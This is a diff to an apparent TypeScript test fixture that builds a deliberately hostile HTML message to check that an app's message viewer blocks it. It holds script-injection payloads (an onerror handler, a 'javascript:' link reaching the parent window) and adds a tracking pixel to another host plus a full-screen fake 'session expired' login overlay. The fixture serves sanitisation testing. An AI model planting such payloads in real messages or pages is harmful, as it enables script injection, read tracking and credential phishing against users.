@@ -110,7 +110,8 @@ export function listEntryOf(c: DemoCommunication, origin: string): Communication
 
 /**
  * The flag the hostile parts would change: a script, an image's error handler and a
- * "javascript:" link each try to, and to reach the app's window; none of it may run.
+ * "javascript:" link each try to, and to reach the app's window; none of it may run. Then a
+ * picture that would tell another host who read the message, and a link that would cover it.
  */
 const HOSTILE = (origin: string, id: string) =>
   `<p id="flag">Nothing ran.</p>` +
@@ -118,7 +119,10 @@ const HOSTILE = (origin: string, id: string) =>
   `<img src="missing-picture.png" alt="" onerror="document.getElementById('flag').textContent = 'The handler ran'; try { parent.communicationScriptRan = true; } catch (e) {}">` +
   `<p><a id="javascriptLink" href="javascript:document.getElementById('flag').textContent = 'The link ran'">Segna come letto</a></p>` +
   `<p><a id="webLink" href="https://www.example.com/news/${encodeURIComponent(id)}">Leggi tutto sul nostro sito</a></p>` +
-  `<p style="color: #b71c1c; background-image: url(${origin}/Resource/B2BLogo)">Offerta valida fino a esaurimento scorte.</p>`;
+  `<p style="color: #b71c1c; background-image: url(${origin}/Resource/B2BLogo)">Offerta valida fino a esaurimento scorte.</p>` +
+  // A tracking picture of another host, and a link laid over the whole frame as a notice.
+  `<img id="pixel" src="https://pixel.example/open.gif?message=${encodeURIComponent(id)}" alt="">` +
+  `<a id="cover" href="https://www.example.com/login" style="position: fixed; inset: 0; z-index: 10; display: block; color: #0d47a1">La sessione è scaduta: accedi di nuovo</a>`;
 
 export function detailOf(c: DemoCommunication, origin: string): CommunicationDetailWire {
   const picture = imageUrlOf(c, origin);
